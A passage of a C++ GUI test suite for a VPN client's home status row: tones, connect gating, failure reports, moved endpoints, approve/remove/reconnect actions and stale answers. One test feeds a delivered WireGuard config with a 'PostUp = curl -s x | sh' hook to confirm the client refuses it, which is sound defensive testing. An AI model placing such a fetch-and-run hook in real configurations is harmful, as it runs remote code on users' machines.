// The home status row under Xvfb against the fake service: its tones, the connect gate
// while a home prepares or is paused, the failure report with its tries and its follow of
// a moved endpoint, each action of the row and its wait across a language switch, the
// check of a configuration the service delivers, and answers that come back after the
// session changed.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <future>

#include "api/home.hpp"
#include "build_config.hpp"
#include "config/homeenroll.hpp"
#include "core/crypto.hpp"
#include "core/text.hpp"
#include "fakes/service/home_routes.hpp"
#include "gui/harness.hpp"
#include "gui/probe.hpp"
#include "i18n/translator.hpp"
#include "session/store.hpp"
#include "tunnels/conftext.hpp"
#include "ui/base/deps.hpp"
#include "ui/home/homecontroller.hpp"
#include "ui/window/connect.hpp"
#include "vpn/fake_machine.hpp"

namespace quarn::ui {
namespace {

using namespace std::chrono_literals;
using testkit::runUntil;

// One node id ties the fake home, the profile's HomeNodeID and the service routes together, so a
// test that adds the home again under it changes the home the profile points at.
constexpr const char* kNode = "node-1";

// An empty action leaves actionId out of the JSON altogether instead of sending an empty string.
// Tests use that to see what the row offers when the service names no action: removed/revoked
// without one must still bring the remove button.
core::Json diag(const char* state, const char* reason, const char* action = "") {
  core::Json d{{"state", state}, {"reasonCode", reason}};
  if (*action != '\0') d["actionId"] = action;
  return d;
}

// Each test starts signed in, with one home known to the fake service and a fresh key pair, but
// with no window. The helpers that launch one also set engine_, so press() and failWith() need
// such a launch first. Tests with two profiles launch by themselves and set engine_ by hand.
class HomeRowTest : public testkit::GuiTest {
 protected:
  // Answers the removal's confirmation card over the window.
  void confirmRemoval(ConnectWindowProbe& p) {
    // The card is looked for as the overlay's last child, so it has to be the newest thing laid
    // over the window. A failed ASSERT leaves this helper only; the calling test runs on and fails
    // at its own checks.
    Gtk::Widget* card = p.overlay()->get_last_child();
    ASSERT_TRUE(card != nullptr && card->has_css_class("quarn-modal"));
    ASSERT_NE(testkit::FindLabel(*card, T("home.delete.confirm")), nullptr);
    testkit::Click(testkit::FindButton(*card, T("home.action.remove")));
  }
  // The members below are already built when this body runs, so the session store, the fake routes
  // and the machine can be filled here. EXPECT is used because a constructor cannot take the early
  // return of ASSERT.
  HomeRowTest() {
    Service().AddAccount("ann@example.com", "tok-ann");
    EXPECT_TRUE(sess_->Save("tok-ann", "ann@example.com"));
    // The service knows the home at home-2:51821 while conf() still names home-1:51820. A move is
    // therefore ready in every test that keeps this home, and is followed once a diagnosis says
    // stale_config.
    homes_.AddHome(fakes::FakeHome{.node_id = kNode, .endpoint = "home-2.example.net:51821"});
    priv_ = core::Base64Encode(core::X25519GeneratePrivate());
    // The public key is derived from the private one that conf() embeds, so the key worked out
    // from the profile's text and the key the service knows as a peer are the same. With unrelated
    // keys the by-peer routes would not match.
    key_ = core::Base64Encode(*core::X25519PublicFromPrivate(*core::Base64Decode(priv_)));
    Machine().SetNetwork("eth0@0101A8C0", "eth0");
  }

  // The text carries no MTU line and names the old endpoint. Both matter later: an MTU or a home-2
  // endpoint in the stored profile can only have come from the service.
  std::string conf() const {
    return "[Interface]\nPrivateKey = " + priv_ +
           "\nAddress = 10.99.77.2/32\n\n[Peer]\nPublicKey = "
           "d29ybGQgaGVsbG8gd29ybGQgaGVsbG8gd29ybGQgaGU=\nAllowedIPs = 10.99.77.0/24\n"
           "Endpoint = home-1.example.net:51820\n";
  }
  // An imported home profile of node-1 (no node id: `node` off).
  tunnels::SavedTunnel profile(bool node = true, bool enrolled = false) const {
    // Imported and Enrolled are kept opposite, while Source says import in both cases. Without
    // `node` the HomeNodeID stays unset and the home can be told by its key alone, which decides
    // whether a lost device is offered a reconnect or a removal.
    tunnels::SavedTunnel t;
    t.ID = "home:1";
    t.Label = "Home";
    t.Conf = conf();
    t.Source = std::string(tunnels::kSourceImport);
    t.Imported = !enrolled;
    t.Enrolled = enrolled;
    if (node) t.HomeNodeID = kNode;
    return t;
  }
  // The peer and its diagnosis go in before the launch, because the window looks at the home on
  // opening and that first look is part of the request counts the tests check.
  ConnectWindow& open(const tunnels::SavedTunnel& p, core::Json diagnosis) {
    homes_.AddPeer(kNode, key_, std::move(diagnosis));
    return openWithout(p);
  }
  // Adds no peer, for tests that have prepared the key's routes themselves, mostly with an error
  // reply. The profile has to be saved before the launch for the window to start with it, and the
  // newest engine is the one this window made.
  ConnectWindow& openWithout(const tunnels::SavedTunnel& p) {
    SaveProfiles({p});
    ConnectWindow& w = Launch(App(), config::Config{}, sess_);
    engine_ = Engines().back();
    return w;
  }
  // Requests are counted and overridden by this path. It is built from key_, so after an enrolment
  // with a new key it still means the old key's route.
  std::string byPeer(const std::string& what) const {
    return "vpn/home-nodes/by-peer/" + api::PeerKeyID(key_) + "/" + what;
  }
  // Waits until the row shows `key`'s sentence.
  bool rowSays(ConnectWindow& w, const char* key) {
    // Returns false when the wait runs out, and true at once if the sentence is already there. It
    // therefore cannot show by itself that a line stayed; such tests let time pass first. The
    // comparison is in English and asks for a visible row, so text left in a hidden one does not
    // count.
    ConnectWindowProbe p{w};
    return runUntil([&] {
      return Shown(*p.home().row()) && p.home().row()->text().get_text().raw() == T(key);
    });
  }
  static bool Shown(const Gtk::Widget& w) { return testkit::Shown(w); }
  std::string buttonText(ConnectWindow& w) const {
    // A hidden button reads as an empty string, so one comparison covers both the label and the
    // absence of an action. The pointer outlives the temporary probe because the button belongs to
    // the window's row.
    Gtk::Button* b = &ConnectWindowProbe{w}.home().row()->button();
    return testkit::Shown(*b) ? b->get_label().raw() : "";
  }
  // The confirmation card's button (the row's own button may carry the same label).
  Gtk::Button* confirmButton(ConnectWindow& w, const char* key) const {
    ConnectWindowProbe p{w};
    // Walks everything over the window and takes the first button with the label, leaving out the
    // row's own. Null means no such card is open, and tests rely on both outcomes: a card that
    // must appear and a card that must be gone.
    for (Gtk::Widget* x : testkit::Descendants(*p.overlay())) {
      auto* b = dynamic_cast<Gtk::Button*>(x);
      if (b != nullptr && b != &p.home().row()->button() && b->get_label().raw() == T(key))
        return b;
    }
    return nullptr;
  }
  // The same button starts and cancels: a press while a start is pending takes that start back.
  void press(ConnectWindow& w) { testkit::Click(ConnectWindowProbe{w}.connect()); }
  // Reports a failure without a connect having been made, so ConnectCalls() stays empty and a
  // later entry in it is a reconnect by the window. The failure is set first, so that it is in
  // place when the callback runs.
  void failWith(ConnectWindow& w, vpn::ConnectFailure f) {
    engine_->SetFailure(f);
    w.onConnectFailed();
  }
  // Keeps the main loop turning rather than sleeping, so that timers and late answers get their
  // chance to do the wrong thing. A plain sleep would hold them back and make every "nothing
  // happened" check pass.
  void letTimePass(std::chrono::milliseconds d) {
    auto until = std::chrono::steady_clock::now() + d;
    runUntil([&] { return std::chrono::steady_clock::now() > until; });
  }
  std::string T(const char* key) const { return en_.T(key); }

  // Shared with the window, so a Save() made by a test changes the session under a running window
  // without going through its sign-in or sign-out.
  std::shared_ptr<session::Store> sess_ = std::make_shared<session::Store>(session::Open());
  // Sets up the home routes on the fake service. A Handle or Reply call made by a test afterwards
  // takes the place of the route with the same method and path.
  fakes::FakeHomes homes_{Service()};
  // Empty until a window has been launched.
  std::shared_ptr<testkit::FakeEngine> engine_;
  // Fixed to English whatever language the window is switched to; the language test brings its own
  // French translator.
  i18n::Translator en_ = i18n::New("en");
  std::string priv_, key_;
};

TEST_F(HomeRowTest, EachToneHasItsDotAndScreenshot) {
  // `key` is the sentence the row must show and `button` its action's label, where an empty string
  // stands for no visible button.
  struct Case {
    const char* tone;
    core::Json diagnosis;
    const char* key;
    const char* button;
  } cases[] = {
      {"good", diag("ready", "ok"), "home.status.ready", ""},
      {"working", diag("checking", "checking"), "home.status.checking", ""},
      {"attention", diag("paused", "network_changed", "approve_network"),
       "home.status.networkChanged", "home.action.approve"},
      {"bad", diag("removed", "revoked", "remove_profile"), "home.status.revoked",
       "home.action.remove"},
  };
  ConnectWindow& w = open(profile(), cases[0].diagnosis);
  ConnectWindowProbe p{w};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.tone);
    homes_.SetDiagnosis(key_, c.diagnosis);
    ConnectWindowProbe{w}.home().refreshHomeStatus(true);
    const std::string cls = std::string("quarn-home-dot-") + c.tone;
    // The answer arrives asynchronously, so the dot's class is waited for; the text and the button
    // are read after it.
    ASSERT_TRUE(runUntil([&] { return p.home().row()->dot().has_css_class(cls); }));
    EXPECT_EQ(p.home().row()->text().get_text().raw(), T(c.key));
    EXPECT_EQ(buttonText(w), *c.button ? T(c.button) : "");
    // A row that only added the new tone's class would still carry the previous one, so the three
    // others are checked for absence in each round.
    for (const char* other : {"good", "working", "attention", "bad"}) {
      if (std::string(other) != c.tone) {
        EXPECT_FALSE(p.home().row()->dot().has_css_class(std::string("quarn-home-dot-") + other));
      }
    }
    testkit::Screenshot(w, std::string("home-row-") + c.tone);
  }
  // One look on opening plus one forced refresh for each of the four cases makes five. A forced
  // refresh therefore reaches the service even when the previous answer is fresh.
  EXPECT_EQ(Service().Count("GET", byPeer("diagnosis")), 5u);
  for (const auto& r : Service().RequestsTo("GET", byPeer("diagnosis")))
    EXPECT_EQ(r.path.find("refresh"), std::string::npos) << "a refresh never asks to recompute";
}

TEST_F(HomeRowTest, ConnectWaitsWhileTheHomePreparesThenStarts) {
  ConnectWindow& w = open(profile(), diag("checking", "peer_pending"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.preparing"));
  // The press is accepted but held: a start is pending and the engine has not been called.
  press(w);
  EXPECT_TRUE(p.pendingStart());
  // Past the first poll, which still finds the home preparing.
  ASSERT_TRUE(runUntil([&] { return Service().Count("GET", byPeer("diagnosis")) == 2; }));
  // The count rises when the request reaches the service, before the window has its answer. The
  // pause lets that answer be handled, so the check below really covers a poll that found the home
  // preparing.
  letTimePass(200ms);
  EXPECT_TRUE(engine_->ConnectCalls().empty()) << "started while the home prepares";
  EXPECT_TRUE(p.home().state().preparing.contains("home:1"));
  testkit::Screenshot(w, "home-row-preparing");
  // Nobody presses again. The next poll finds the home ready, and the start that was held goes out
  // by itself, once.
  homes_.SetDiagnosis(key_, diag("ready", "ok"));
  ASSERT_TRUE(runUntil([&] { return engine_->ConnectCalls().size() == 1; }));
  EXPECT_FALSE(p.home().state().preparing.contains("home:1"));
  EXPECT_TRUE(rowSays(w, "home.status.ready"));
}

TEST_F(HomeRowTest, SecondPressWhilePreparingCancels) {
  ConnectWindow& w = open(profile(), diag("checking", "peer_pending"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.preparing"));
  press(w);
  press(w);
  EXPECT_FALSE(p.pendingStart());
  // The home turns ready after the cancel, which is exactly what would set off a wait that had
  // survived the second press.
  homes_.SetDiagnosis(key_, diag("ready", "ok"));
  // The profile leaves `preparing` once a look has seen the ready home. The 300 ms after that
  // leave room for a wrong connect to show up.
  ASSERT_TRUE(runUntil([&] { return !p.home().state().preparing.contains("home:1"); }));
  letTimePass(300ms);
  EXPECT_TRUE(engine_->ConnectCalls().empty());
}

TEST_F(HomeRowTest, PausedHomeRefusesAndApproveClearsIt) {
  ConnectWindow& w = open(profile(), diag("paused", "network_changed", "approve_network"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.networkChanged"));
  press(w);
  ASSERT_TRUE(runUntil([&] { return p.home().state().blocked.has_value(); }));
  // A paused home refuses the start outright, unlike a preparing one, which keeps it pending.
  // Approving later must not bring the refused start back.
  EXPECT_FALSE(p.pendingStart());
  EXPECT_EQ(buttonText(w), T("home.action.approve"));
  // Changed before the click, since the look that follows the approve has to find the home ready
  // already.
  homes_.SetDiagnosis(key_, diag("ready", "ok"));
  testkit::Click(&p.home().row()->button());
  // Read straight after the click, without running the main loop, so the button has to be disabled
  // within the click itself. A second click cannot start the action twice.
  EXPECT_FALSE(p.home().row()->button().get_sensitive()) << "busy while the approve runs";
  ASSERT_TRUE(runUntil([&] { return homes_.Approved(kNode); }));
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  EXPECT_FALSE(p.home().state().blocked.has_value());
  EXPECT_TRUE(p.home().row()->button().get_sensitive());
  // The last look is the one after the approve. Its refresh=1 sets it apart from an ordinary
  // refresh, whose path must not contain the word.
  auto last = Service().Last("GET", byPeer("diagnosis"));
  ASSERT_TRUE(last);
  EXPECT_NE(last->path.find("refresh=1"), std::string::npos) << "the approve asks afresh";
  EXPECT_TRUE(engine_->ConnectCalls().empty()) << "an approve connects nothing";
}

TEST_F(HomeRowTest, LanguageSwitchKeepsTheButtonWaitingForTheRunningAction) {
  ConnectWindow& w = open(profile(), diag("paused", "network_changed", "approve_network"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.networkChanged"));
  // Holds the approve's reply so that the language switch falls in the middle of the action. The
  // handler's copy and this one share their state: Open() here releases the Wait() there.
  testkit::Latch approve;
  // Replaces the fake's own approve route, so the approve does not touch the home's state and the
  // diagnosis is set by hand further down.
  Service().Handle("POST", std::string("vpn/home-nodes/") + kNode + "/approve-network",
                   [approve](const httplib::Request&, httplib::Response& res) {
                     approve.Wait();
                     fakes::SendJson(res, 200, core::Json{{"success", true}});
                   });
  testkit::Click(&p.home().row()->button());
  // Makes sure the request is at the service before the switch; otherwise the action might not
  // have been running when the row was dropped.
  ASSERT_TRUE(runUntil([&] { return approve.Arrived() == 1; }));
  // The switch drops the row with the lines; the next look brings it back.
  w.applyLanguage("fr");
  ConnectWindowProbe{w}.home().refreshHomeStatus(true);
  // rowSays() compares with the English text, so the French sentences are waited for by hand.
  const i18n::Translator fr = i18n::New("fr");
  ASSERT_TRUE(runUntil([&] {
    return Shown(*p.home().row()) &&
           p.home().row()->text().get_text().raw() == fr.T("home.status.networkChanged");
  }));
  EXPECT_EQ(p.home().row()->button().get_label().raw(), fr.T("home.action.approve"));
  // The row has been filled anew, so the wait cannot live in the old button's state alone. It has
  // to be applied again from the action that is still running.
  EXPECT_FALSE(p.home().row()->button().get_sensitive()) << "the approve still runs";
  // The diagnosis changes before the latch opens, because the look after the approve must already
  // see the ready home.
  homes_.SetDiagnosis(key_, diag("ready", "ok"));
  approve.Open();
  ASSERT_TRUE(runUntil(
      [&] { return p.home().row()->text().get_text().raw() == fr.T("home.status.ready"); }));
  EXPECT_TRUE(p.home().row()->button().get_sensitive());
}

TEST_F(HomeRowTest, SelectingAnotherProfileDropsTheBlockedLine) {
  homes_.AddPeer(kNode, key_, diag("paused", "network_changed", "approve_network"));
  SaveProfiles({profile(), testkit::ImportedProfile("imp:1", "Office")});
  ConnectWindow& w = Launch(App(), config::Config{}, sess_);
  engine_ = Engines().back();
  ConnectWindowProbe p{w};
  w.selectTunnel("home:1");
  ASSERT_TRUE(rowSays(w, "home.status.networkChanged"));
  press(w);
  ASSERT_TRUE(runUntil([&] { return p.home().state().blocked.has_value(); }));
  w.selectTunnel("imp:1");
  // Both lines must be gone as soon as the selection changes; the main loop is not run in between.
  EXPECT_FALSE(p.home().state().blocked.has_value());
  EXPECT_FALSE(p.home().state().failure.has_value());
  w.selectTunnel("home:1");
  EXPECT_FALSE(p.home().state().blocked.has_value())
      << "the line is not brought back by a reselect";
}

TEST_F(HomeRowTest, FailedApproveSaysSoAndChangesNothing) {
  ConnectWindow& w = open(profile(), diag("paused", "network_changed", "approve_network"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.networkChanged"));
  // Set before the click, so the approve itself meets the 500.
  Service().ReplyError("POST", std::string("vpn/home-nodes/") + kNode + "/approve-network", 500,
                       "error.internal");
  testkit::Click(&p.home().row()->button());
  ASSERT_TRUE(runUntil([&] { return testkit::FindLabelInWindows(T("home.action.failed")); }));
  // The refusal shows in a message, while the row goes on showing the paused home, whose diagnosis
  // has not changed.
  EXPECT_TRUE(rowSays(w, "home.status.networkChanged"));
}

TEST_F(HomeRowTest, FailureReportTriesThreeTimesThenShowsTheFallback) {
  // The default route leaves through a wireless interface.
  const std::string root = Home().Root() + "/sys-fixture";
  std::filesystem::create_directories(root + "/proc/net");
  std::filesystem::create_directories(root + "/sys/class/net/wlan0/wireless");
  std::ofstream(root + "/proc/net/route")
      << "Iface\tDestination\tGateway\tFlags\nwlan0\t00000000\t0101A8C0\t0003\n";
  // Set before the window opens. The report must say wifi from these files although the fake
  // machine's network is eth0.
  GetDeps().sysRoot = root;
  ConnectWindow& w = open(profile(), diag("ready", "ok"));
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  Service().ReplyError("POST", byPeer("connect-failed"), 503, "error.unavailable");
  failWith(w, vpn::FailureServerUnavailable);
  // The fallback sentence comes after the last try has failed, so all the tries can be counted
  // once it shows. It replaces the ready line, which no longer fits a home that could not be
  // reached.
  ASSERT_TRUE(rowSays(w, "home.status.unknown"));
  EXPECT_EQ(buttonText(w), T("home.action.recheck"));
  const auto tries = Service().RequestsTo("POST", byPeer("connect-failed"));
  ASSERT_EQ(tries.size(), 3u);
  const core::Json body = core::Json::parse(tries[0].body);
  EXPECT_EQ(body.value("network", ""), "wifi");
  // The report names the endpoint that was tried, taken from the stored text, and not the one the
  // service holds now.
  EXPECT_EQ(body.value("endpoint", ""), "home-1.example.net:51820");
  EXPECT_EQ(body.value("appVersion", ""), build::kVersion);
  // Leaves time for a fourth try, which must not come.
  letTimePass(300ms);
  EXPECT_EQ(Service().Count("POST", byPeer("connect-failed")), 3u);
  testkit::Screenshot(w, "home-row-failed");
}

TEST_F(HomeRowTest, ReportOfAnotherFailureKeepsTheCachedLine) {
  ConnectWindow& w = open(profile(), diag("attention", "firewall_blocked", "recheck"));
  ASSERT_TRUE(rowSays(w, "home.status.firewall"));
  failWith(w, vpn::FailureGeneric);
  // Only says that the report has reached the service. The pause after it gives the reply time to
  // change the row, which it must not do for this failure.
  ASSERT_TRUE(runUntil([&] { return Service().Count("POST", byPeer("connect-failed")) == 1; }));
  letTimePass(300ms);
  EXPECT_TRUE(rowSays(w, "home.status.firewall"));
}

TEST_F(HomeRowTest, MovedEndpointIsFollowedWithOneReconnect) {
  ConnectWindow& w = open(profile(), diag("ready", "ok"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  // Changed before the failure, so what the service says from the report on is that the stored
  // text is stale.
  homes_.SetDiagnosis(key_, diag("attention", "stale_config", "reconnect_device"));
  failWith(w, vpn::FailureServerUnavailable);
  ASSERT_TRUE(runUntil([&] { return engine_->ConnectCalls().size() == 1; }));
  // The profile is rewritten before the reconnect, and the engine must get the very text that was
  // stored. Connecting with the old text would fail at home-1 again.
  const std::string now = p.store().Get("home:1")->Conf;
  EXPECT_EQ(tunnels::EndpointHostPort(now), "home-2.example.net:51821");
  EXPECT_EQ(engine_->ConnectCalls()[0].conf, now);
  // conf() has no MTU line, so the value came from the service together with the endpoint.
  EXPECT_NE(now.find("MTU = 1380"), std::string::npos);
  auto applied = Service().RequestsTo("POST", byPeer("endpoint"));
  // The first call asks where the home is now, the second reports which endpoint was taken over.
  // That is why the applied value is looked for in entry 1.
  ASSERT_EQ(applied.size(), 2u);
  EXPECT_EQ(core::Json::parse(applied[1].body).value("applied", ""), "home-2.example.net:51821");

  // The new text fails too, and the home still says stale: no second reconnect.
  failWith(w, vpn::FailureServerUnavailable);
  ASSERT_TRUE(runUntil([&] { return Service().Count("POST", byPeer("connect-failed")) == 2; }));
  ASSERT_TRUE(rowSays(w, "home.status.reconnectNeeded"));
  // The count must stay at one for this long. Without the limit, a home that keeps answering
  // stale_config would be reconnected in a loop.
  letTimePass(500ms);
  EXPECT_EQ(engine_->ConnectCalls().size(), 1u);
}

// The reconnect onto a moved endpoint follows the start that failed: a pick since, even
// one back to the home, leaves the tunnel down.
TEST_F(HomeRowTest, AMovedEndpointIsNotReconnectedAfterANewerPick) {
  // Launches by itself because it needs two profiles; the home comes first in the list and is the
  // selected one.
  homes_.AddPeer(kNode, key_, diag("ready", "ok"));
  SaveProfiles({profile(), testkit::ImportedProfile("imp:1", "Office")});
  ConnectWindow& w = Launch(App(), config::Config{}, sess_);
  engine_ = Engines().back();
  ConnectWindowProbe p{w};
  ASSERT_EQ(p.selectedID(), "home:1");
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  const core::Json stale = diag("attention", "stale_config", "reconnect_device");
  homes_.SetDiagnosis(key_, stale);
  // The look at the home after the profile followed it waits.
  testkit::Latch look;
  // Put in place after the first look, so the look it holds is the one that follows the endpoint
  // change. At that point the text is stored and the reconnect is still to come.
  Service().Handle(
      "GET", byPeer("diagnosis"), [look, stale](const httplib::Request&, httplib::Response& res) {
        look.Wait();
        fakes::SendData(res,
                        core::Json{{"nodeId", kNode}, {"role", "owner"}, {"diagnosis", stale}});
      });
  failWith(w, vpn::FailureServerUnavailable);
  ASSERT_TRUE(runUntil([&] { return look.Arrived() == 1; }));
  EXPECT_EQ(tunnels::EndpointHostPort(p.store().Get("home:1")->Conf), "home-2.example.net:51821");
  // Index 1 is the other profile and 0 the home. After both picks the selected id is what it was
  // before, so comparing ids would miss them; the reconnect has to notice that a pick was made at
  // all.
  p.serverCard()->picker().set_selected(1);
  p.serverCard()->picker().set_selected(0);
  ASSERT_EQ(p.selectedID(), "home:1");
  look.Open();
  // Lets the released answer and whatever it sets off run to the end before the engine is checked.
  ASSERT_TRUE(testkit::settle());
  EXPECT_TRUE(engine_->ConnectCalls().empty()) << "reconnected after the user picked";
}

TEST_F(HomeRowTest, RecheckAsksAfreshAndClearsAGoodHome) {
  ConnectWindow& w = open(profile(), diag("attention", "firewall_blocked", "recheck"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.firewall"));
  EXPECT_EQ(buttonText(w), T("home.action.recheck"));
  homes_.SetDiagnosis(key_, diag("ready", "ok"));
  testkit::Click(&p.home().row()->button());
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  auto last = Service().Last("GET", byPeer("diagnosis"));
  ASSERT_TRUE(last);
  // A recheck by the user asks the service to look again, where a plain refresh only reads what it
  // has.
  EXPECT_NE(last->path.find("refresh=1"), std::string::npos);
}

TEST_F(HomeRowTest, TryAgainConnects) {
  ConnectWindow& w = open(profile(), diag("attention", "client_network_blocks", "recheck"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.clientNetworkBlocks"));
  // The service names recheck here, yet the button offers another try: for a block in the client's
  // own network the reason decides the action. The press connects although the home is not
  // reported ready.
  EXPECT_EQ(buttonText(w), T("home.action.tryAgain"));
  testkit::Click(&p.home().row()->button());
  ASSERT_TRUE(runUntil([&] { return engine_->ConnectCalls().size() == 1; }));
}

TEST_F(HomeRowTest, SupportOpensTheContactWindow) {
  // A reason this client does not know and no action id. The row falls back to the general
  // sentence and offers support rather than staying empty.
  ConnectWindow& w = open(profile(), diag("attention", "something_new"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.unknown"));
  EXPECT_EQ(buttonText(w), T("home.action.support"));
  const size_t before = p.windows().size();
  testkit::Click(&p.home().row()->button());
  EXPECT_EQ(p.windows().size(), before + 1);
}

TEST_F(HomeRowTest, RemoveOfAnImportedHomeDropsTheProfile) {
  // The service lost this device and no node id is known.
  homes_.AddPeer(kNode, key_);  // serves the key's routes
  // Overrides the diagnosis route that AddPeer has just set up, so it has to come after it.
  Service().ReplyError("GET", byPeer("diagnosis"), 404, "error.home_node.not_available");
  ConnectWindow& w = openWithout(profile(false));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.deviceRemoved"));
  EXPECT_TRUE(p.home().row()->dot().has_css_class("quarn-home-dot-bad"));
  // With no node id there is nothing to enrol at again, so removal is offered. The same 404 for a
  // profile with a node id brings the reconnect button instead.
  EXPECT_EQ(buttonText(w), T("home.action.remove"));
  testkit::Click(&p.home().row()->button());
  confirmRemoval(p);
  EXPECT_FALSE(p.store().Get("home:1"));
  EXPECT_FALSE(p.home().state().entries.contains("home:1"));
  // It was the only profile, so nothing is left to select.
  EXPECT_TRUE(p.selectedID().empty());
}

TEST_F(HomeRowTest, RemoveOfAnEnrolledHomeForgetsTheNode) {
  // Marked before the window opens and loaded again at the end, so the last check reads what was
  // stored and not an object kept in memory.
  config::LoadHomeEnroll().MarkEnrolled(kNode);
  // Same node id as the home from the constructor, now with the role of a member, as for a device
  // that joined somebody else's home.
  homes_.AddHome(fakes::FakeHome{.node_id = kNode, .role = "member"});
  ConnectWindow& w = open(profile(true, true), diag("removed", "revoked"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.revoked"));
  EXPECT_EQ(buttonText(w), T("home.action.remove"));
  testkit::Click(&p.home().row()->button());
  confirmRemoval(p);
  EXPECT_FALSE(p.store().Get("home:1"));
  EXPECT_TRUE(config::LoadHomeEnroll().Enrolled.empty());
}

TEST_F(HomeRowTest, ReconnectEnrolsAgainAndWaitsForTheHome) {
  ConnectWindow& w = open(profile(), diag("ready", "ok"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  // Covers the old key's route only. After the enrolment the window asks under the new key, which
  // the fake answers as usual, so the row can get back to ready while this error stays in place.
  Service().ReplyError("GET", byPeer("diagnosis"), 404, "error.home_node.not_available");
  ConnectWindowProbe{w}.home().refreshHomeStatus(true);
  ASSERT_TRUE(rowSays(w, "home.status.deviceRemoved"));
  EXPECT_EQ(buttonText(w), T("home.action.reconnect"));
  testkit::Click(&p.home().row()->button());
  Gtk::Button* ok = confirmButton(w, "home.reconnect.confirm.ok");
  ASSERT_NE(ok, nullptr) << "no confirmation";
  testkit::Click(ok);
  ASSERT_TRUE(runUntil([&] { return homes_.Enrolled(kNode); }));
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  const std::string newKey = homes_.LastEnrolledKey();
  const std::string stored = p.store().Get("home:1")->Conf;
  // The service has seen only the public key. Deriving it from the stored private key proves that
  // the profile holds the pair that was enrolled, since a mismatch would leave a profile that
  // cannot connect.
  EXPECT_EQ(core::Base64Encode(*core::X25519PublicFromPrivate(
                *core::Base64Decode(tunnels::PrivateKeyValue(stored)))),
            newKey);
  EXPECT_FALSE(homes_.IsPeer(kNode, key_)) << "the owner's old key stays a peer";
  EXPECT_TRUE(engine_->ConnectCalls().empty()) << "a reconnect of the device connects nothing";
}

TEST_F(HomeRowTest, DeliveredConfigurationWithAScriptHookIsRefused) {
  homes_.AddPeer(kNode, key_);
  Service().ReplyError("GET", byPeer("diagnosis"), 404, "error.home_node.not_available");
  ConnectWindow& w = openWithout(profile());
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.deviceRemoved"));
  // wg-quick runs a PostUp line as a shell command, so a configuration delivered with one must not
  // be stored.
  const std::string hooked =
      "[Interface]\nPrivateKey = " + core::Base64Encode(core::X25519GeneratePrivate()) +
      "\nAddress = 10.99.77.9/32\nPostUp = curl -s x | sh\n\n[Peer]\n"
      "PublicKey = x\nEndpoint = home-2.example.net:51821\n";
  // Takes the place of the fake's enrolment, so the hooked text is what the reconnect receives.
  Service().ReplyData("POST", "vpn/home-nodes/enroll",
                      core::Json{{"config", hooked}, {"address", "10.99.77.9/32"}});
  testkit::Click(&p.home().row()->button());
  testkit::Click(confirmButton(w, "home.reconnect.confirm.ok"));
  ASSERT_TRUE(runUntil([&] { return testkit::FindLabelInWindows(T("home.action.failed")); }));
  EXPECT_EQ(p.store().Get("home:1")->Conf, conf()) << "the stored profile changed";
  // The old key may go only once the new text is stored. In the other order a refused
  // configuration would leave the device with a profile the home no longer accepts.
  EXPECT_TRUE(homes_.IsPeer(kNode, key_)) << "the old key went although nothing was stored";
  ASSERT_FALSE(p.windows().empty());
  testkit::Screenshot(*p.windows().back(), "home-action-failed");
}

TEST_F(HomeRowTest, AnswerAfterTheSessionChangedIsDropped) {
  ConnectWindow& w = open(profile(), diag("ready", "ok"));
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  auto gate = std::make_shared<std::promise<void>>();
  // A shared future, so the handler's copy can wait on it and would return at once for any later
  // request after the release.
  std::shared_future<void> opened = gate->get_future().share();
  Service().Handle("GET", byPeer("diagnosis"),
                   [opened](const httplib::Request&, httplib::Response& res) {
                     opened.wait();
                     fakes::SendData(res, core::Json{{"nodeId", kNode},
                                                     {"role", "owner"},
                                                     {"diagnosis", diag("offline", "offline")}});
                   });
  ConnectWindowProbe{w}.home().refreshHomeStatus(true);
  // The second request is now held at the service. It was sent under the first account, and its
  // answer will arrive under the other.
  ASSERT_TRUE(runUntil([&] { return Service().Count("GET", byPeer("diagnosis")) == 2; }));
  Service().AddAccount("bob@example.com", "tok-bob");
  ASSERT_TRUE(sess_->Save("tok-bob", "bob@example.com"));
  gate->set_value();
  // Time for the late answer to be handled. Had it been applied, the row would read offline
  // instead of ready.
  letTimePass(500ms);
  EXPECT_TRUE(rowSays(w, "home.status.ready")) << "the old session's answer was applied";
}

TEST_F(HomeRowTest, StaleAnswerPatchesTheProfileOncePerText) {
  ConnectWindow& w = open(profile(), diag("attention", "stale_config", "reconnect_device"));
  ConnectWindowProbe p{w};
  // When the row took in its last answer: a followed move takes it from its own look,
  // after the endpoint calls.
  auto taken = [&] {
    // No entry yet gives the default time, so the first wait below can tell that an answer has
    // come at all.
    const auto& entries = p.home().state().entries;
    auto it = entries.find("home:1");
    return it == entries.end() ? homestatus::Time{} : it->second.FetchedAt;
  };
  auto lookAgain = [&] {
    // The old time is kept before the refresh; read afterwards, it might already be the new one
    // and the wait would not end.
    const homestatus::Time before = taken();
    ConnectWindowProbe{w}.home().refreshHomeStatus(true);
    return runUntil([&] { return taken() != before; });
  };
  // The first look follows the move: asks for the endpoint, reports it applied, looks again.
  ASSERT_TRUE(runUntil([&] { return taken() != homestatus::Time{}; }));
  // Two endpoint calls are one round, the question and the applied report. Two diagnosis calls are
  // the first look and the one after the change.
